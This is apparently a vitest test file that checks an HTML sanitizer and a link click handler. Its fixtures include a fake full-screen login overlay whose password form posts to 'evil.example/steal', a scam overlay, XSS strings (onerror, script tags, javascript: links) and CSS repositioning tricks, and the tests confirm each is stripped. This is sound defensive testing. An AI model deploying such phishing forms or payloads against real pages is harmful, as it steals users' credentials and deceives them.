/*
 * Passes sample server HTML through sanitizeHtml and checks what is left, mostly by parsing the
 * result into an element and reading its styles. The second group puts the cleaned HTML on the
 * page and clicks a link in it, with window.open replaced by a spy, to see what onContentClick
 * does with the address.
 */
import { describe, expect, it, vi } from 'vitest'
import { onContentClick, sanitizeHtml } from './safeHtml'


const FAKE_LOGIN = `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff">
<p>登录已过期，请重新输入密码</p>
<form action="https://evil.example/steal" method="post"><input type="password" name="pwd"><button type="submit">确定</button></form>
</div><style>body{display:none}</style>`

describe('sanitizeHtml', () => {
  it('drops the fake login: no form, controls, style sheet or fixed overlay', () => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(FAKE_LOGIN)
    expect(box.querySelector('form, input, button, style')).toBeNull()
    // The div itself stays; only the properties that lift it over the app are taken from its
    // style.
    const div = box.querySelector('div') as HTMLElement
    expect(div.style.position).toBe('')
    expect(div.style.zIndex).toBe('')
    // the content itself stays
    expect(box.textContent).toContain('登录已过期')
    // Shows that the hook removes single properties and does not drop the whole style attribute.
    expect(div.style.background).not.toBe('')
  })

  // Position is removed only for the values fixed, absolute and sticky, while transform goes
  // whatever its value.
  it.each([
    ['<p style="position:absolute;top:-40px">x</p>', 'position'],
    ['<p style="position:sticky">x</p>', 'position'],
    ['<p style="transform:translateY(-100px)">x</p>', 'transform'],
  ])('removes escaping positioning from %s', (html, prop) => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(html)
    expect((box.firstElementChild as HTMLElement).style.getPropertyValue(prop)).toBe('')
  })

  // Relative positioning is allowed, so the offsets and negative margins that would make use of it
  // have to go instead. A shorthand is checked side by side: in "0 0 0 -300px" only margin-left is
  // negative.
  it.each([
    ['a negative margin under relative positioning', '<div style="position:relative;margin-top:-180px;background:#fff">¥0.01 官方补贴价 加微信转账</div>', ['margin-top', 'top']],
    ['a relative offset', '<div style="position:relative;top:-200px;left:-20px">¥0.01</div>', ['top', 'left']],
    ['the margin shorthand with a negative side', '<p style="margin:0 0 0 -300px">x</p>', ['margin-left']],
    ['a negative margin in calc', '<p style="margin-top:calc(0px - 120px)">x</p>', ['margin-top']],
    ['inset and z-index', '<p style="position:relative;inset:-50px 0 0 0;z-index:5">x</p>', ['inset', 'top', 'z-index']],
  ])('keeps %s from moving content out of its box', (_, html, props) => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(html)
    const el = box.firstElementChild as HTMLElement
    // getPropertyValue gives '' for a property that is not set.
    for (const prop of props) expect(el.style.getPropertyValue(prop)).toBe('')
    expect(el.textContent).not.toBe('')
  })

  // Guards against a margin rule that is too broad: only a minus sign in the value may cost a
  // margin its place.
  it('keeps positive margins', () => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml('<p style="margin:10px 0 12px 4px;color:#333">x</p>')
    const p = box.firstElementChild as HTMLElement
    // The color reads back in rgb form, #333 being 51 for each channel.
    expect([p.style.marginTop, p.style.marginBottom, p.style.marginLeft, p.style.color]).toEqual(['10px', '12px', '4px', 'rgb(51, 51, 51)'])
  })

  it('keeps ordinary content styling, pictures and links', () => {
    const out = sanitizeHtml('<p style="color:red;position:relative"><img src="https://img.example/a.png"><a href="https://x.example" target="_top">链接</a></p>')
    // Parsed into a separate document for the style checks, while the string itself serves for the
    // tags and attributes below.
    const p = new DOMParser().parseFromString(out, 'text/html').querySelector('p') as HTMLElement
    expect(p.style.color).toBe('red')
    expect(p.style.position).toBe('relative')
    expect(out).toContain('<img src="https://img.example/a.png">')
    // Matched without the rest of the tag, because the hook also adds a rel attribute to links.
    expect(out).toContain('href="https://x.example"')
    expect(out).not.toContain('target')
  })

  it('still removes scripts and handlers', () => {
    const out = sanitizeHtml('<img src=x onerror="alert(1)"><script>alert(2)</script><a href="javascript:alert(3)">a</a>')
    expect(out).not.toMatch(/onerror|script|javascript:/)
  })
})

describe('links in server HTML', () => {
  // The listener sits on the box, as the directive places it, so the click has to bubble up from
  // the link; it must also be cancelable, or defaultPrevented would stay false.
  function click(html: string): MouseEvent {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(html)
    document.body.appendChild(box)
    box.addEventListener('click', onContentClick)
    const ev = new MouseEvent('click', { bubbles: true, cancelable: true })
    box.querySelector('span, a')!.dispatchEvent(ev)
    box.remove()
    return ev
  }

  it('never navigate the app: a web link goes to the system browser', () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null)
    const ev = click('<a href="https://evil.example/page"><span>看看</span></a>')
    expect(ev.defaultPrevented).toBe(true)
    expect(open).toHaveBeenCalledWith('https://evil.example/page', '_blank', 'noopener')
    open.mockRestore()
  })

  it('ignores links that are not web addresses', () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null)
    // The handler tests the href as written, so "/MainPage" has no http scheme and is not opened,
    // though its default action was already cancelled.
    const ev = click('<a href="/MainPage">站内</a>')
    expect(ev.defaultPrevented).toBe(true)
    expect(open).not.toHaveBeenCalled()
    open.mockRestore()
  })
})
